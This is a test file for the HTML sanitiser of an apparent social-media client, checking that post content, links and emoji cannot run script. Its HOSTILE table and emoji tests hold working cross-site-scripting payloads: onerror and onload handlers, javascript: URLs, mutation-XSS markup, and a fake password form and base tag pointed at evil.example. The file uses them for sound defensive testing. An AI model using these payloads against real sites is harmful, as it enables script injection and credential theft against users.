import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { copyPlainMarkup } from "./copyPlainMarkup.ts";
import { emojifyText } from "./emojifyText.ts";
import { enhanceContent } from "./enhanceContent.ts";
import { enhancePost } from "./enhancePost.ts";
import { safeHref } from "./safeHref.ts";
import { sanitizeHTML } from "./sanitizeHTML.ts";

const run = vi.fn();

beforeEach(() => {
  vi.stubGlobal("run", run);
  run.mockClear();
});

afterEach(() => {
  vi.unstubAllGlobals();
  document.body.replaceChildren();
});

/** Gives everything that could run the time to do so. */
async function show(html: string): Promise<Element> {
  const element = document.createElement("div");
  element.innerHTML = html;
  document.body.append(element);
  await new Promise((resolve) => setTimeout(resolve, 60));
  return element;
}

const HOSTILE = {
  "a broken picture": '<img src="http://localhost:1/x" onerror="run()"><img src=x onerror=run()>',
  "a script": "<script>run()</script><p>a</p><script src='data:text/javascript,run()'></script>",
  frames: "<iframe srcdoc='<script>parent.run()</script>'></iframe><object data='javascript:run()'></object>",
  "drawings and formulas":
    "<svg onload=run()><a xlink:href='javascript:run()'><text>a</text></a><style>*{display:none}</style></svg><math href='javascript:run()'><mi>a</mi></math>",
  "markup that changes when it is read twice":
    "<math><mtext><table><mglyph><style><!--</style><img title='--&gt;&lt;img src=x onerror=run()&gt;'>",
  "markup hidden in a comment":
    "<noscript><p title='</noscript><img src=x onerror=run()>'></noscript><!--<img src='--><img src=x onerror=run()>-->",
  "raw text":
    "<textarea><img src=x onerror=run()></textarea><title><img src=x onerror=run()></title><xmp><img src=x onerror=run()></xmp>",
  templates:
    "<template shadowrootmode=open><img src=x onerror=run()></template><details open ontoggle=run()>a</details>",
  "elements of the client":
    "<dialog open id=modal-container class=deck-container style='position:fixed;inset:0'>a</dialog><button popovertarget=x>b</button>",
  fields:
    "<form action='https://evil.example'><input name=password autofocus onfocus=run()><button>Log in</button></form>",
  "a base for every link":
    "<base href='https://evil.example/'><meta http-equiv=refresh content='0;url=javascript:run()'><link rel=stylesheet href='https://evil.example/x.css'>",
};

function write(nodes: DocumentFragment): string {
  const container = document.implementation.createHTMLDocument("").body;
  container.append(nodes);
  return container.innerHTML;
}

describe.each([
  ["sanitizeHTML", sanitizeHTML],
  ["enhanceContent", (html: string) => enhanceContent(html)],
  ["enhancePost", async (html: string) => write(await enhancePost(html))],
])("%s", (_name, clean) => {
  it.each(Object.entries(HOSTILE))("lets %s do nothing", async (_what, html) => {
    const cleaned = await clean(html);
    const shown = await show(cleaned);
    expect(run).not.toHaveBeenCalled();
    expect(
      shown.querySelector(
        "script,style,iframe,object,svg,math,template,dialog,form,input,button,base,meta,link,textarea,[id],[class*=deck]",
      ),
    ).toBeNull();
    const attributes = [...shown.querySelectorAll("*")].flatMap((element) => element.getAttributeNames());
    expect(attributes.filter((name) => /^(on|style$|id$|name$)/.test(name))).toEqual([]);
    // What comes out stays as it is when it is read again.
    expect(shown.innerHTML).toBe(cleaned);
  });
});

it("copies plain markup as the sanitiser cleans it, and leaves any other to it", () => {
  const plain = [
    '<p onclick="run()" id="app">a &lt;b&gt;<!-- b --> <a href="javascript:run()" class="mention sheet" rel="opener me">c</a></p>',
    '<ul><li style="position:fixed">a</li></ul><pre><code>&lt;img src=x onerror=run()&gt;</code></pre>\n<p><em>b<p>c</em>',
  ];
  for (const html of plain) expect(write(copyPlainMarkup(html) as DocumentFragment)).toBe(sanitizeHTML(html));
  for (const html of Object.values(HOSTILE)) expect(copyPlainMarkup(`<p>a</p>${html}`)).toBeUndefined();
});

it("keeps what posts are made of", () => {
  const post =
    '<p lang="de" dir="auto">Ein <em>Satz</em><br><span class="invisible">x</span></p><ol start="3" reversed=""><li value="4">a</li></ol>' +
    '<ruby>漢<rp>(</rp><rt>kan</rt></ruby><time datetime="2026-12-23">heute</time><img src="https://a.example/x.png" alt="a" width="2" height="1">';
  expect(sanitizeHTML(post)).toBe(post);
  expect(sanitizeHTML("<table><tr><th>a</th><td><b>b</b></td></tr></table><marquee>c</marquee>")).toBe(
    "a<b>b</b>c",
  );
  expect(sanitizeHTML('<span class="sheet invisible deck-container">x</span>')).toBe(
    '<span class="invisible">x</span>',
  );
});

it.each([
  ["https://a.example/", true],
  ["  HTTP://a.example", true],
  ["mailto:a@a.example", true],
  ["xmpp:a@a.example", true],
  ["javascript:run()", false],
  [" java\nscript:run()", false],
  ["data:text/html,<script>run()</script>", false],
  ["blob:https://a.example/1", false],
  ["/settings", false],
  ["//evil.example", false],
])("a link to %j stays: %s", (address, isKept) => {
  const link = document.createElement("a");
  link.setAttribute("href", address);
  expect(sanitizeHTML(link.outerHTML).includes("href")).toBe(isKept);
  expect(safeHref(address)).toBe(isKept && /http/i.test(address) ? address : undefined);
});

it("an address longer than servers take is no link", () => {
  expect(safeHref(`https://a.example/${"…".repeat(300_000)}`)).toBeUndefined();
});

it("a page that a post opens can't reach back", () => {
  expect(sanitizeHTML('<a href="https://a.example" rel="opener me" target="x">a</a>')).toBe(
    '<a href="https://a.example" rel="me" target="x">a</a>',
  );
});

it("emoji of a hostile server break out of nothing", async () => {
  const shortcode = `x"><img src=x onerror=run()>`;
  const emojis = [
    { shortcode, url: `https://a.example/"onerror="run()` },
    { shortcode: "title", url: "https://a.example/a.png", staticUrl: `"><script>run()</script>` },
  ];
  const html = `<p title=":title:">:title: &lt;b&gt; :x"&gt;&lt;img src=x onerror=run()&gt;:</p>`;
  for (const shown of [await show(emojifyText(html, emojis)), await show(enhanceContent(html, { emojis }))]) {
    expect(run).not.toHaveBeenCalled();
    expect(shown.querySelector("p")?.title).toBe(":title:");
    expect([...shown.querySelectorAll("img")].map((image) => image.title)).toEqual(["title", shortcode]);
    expect(shown.textContent).toBe(" <b> ");
  }
});
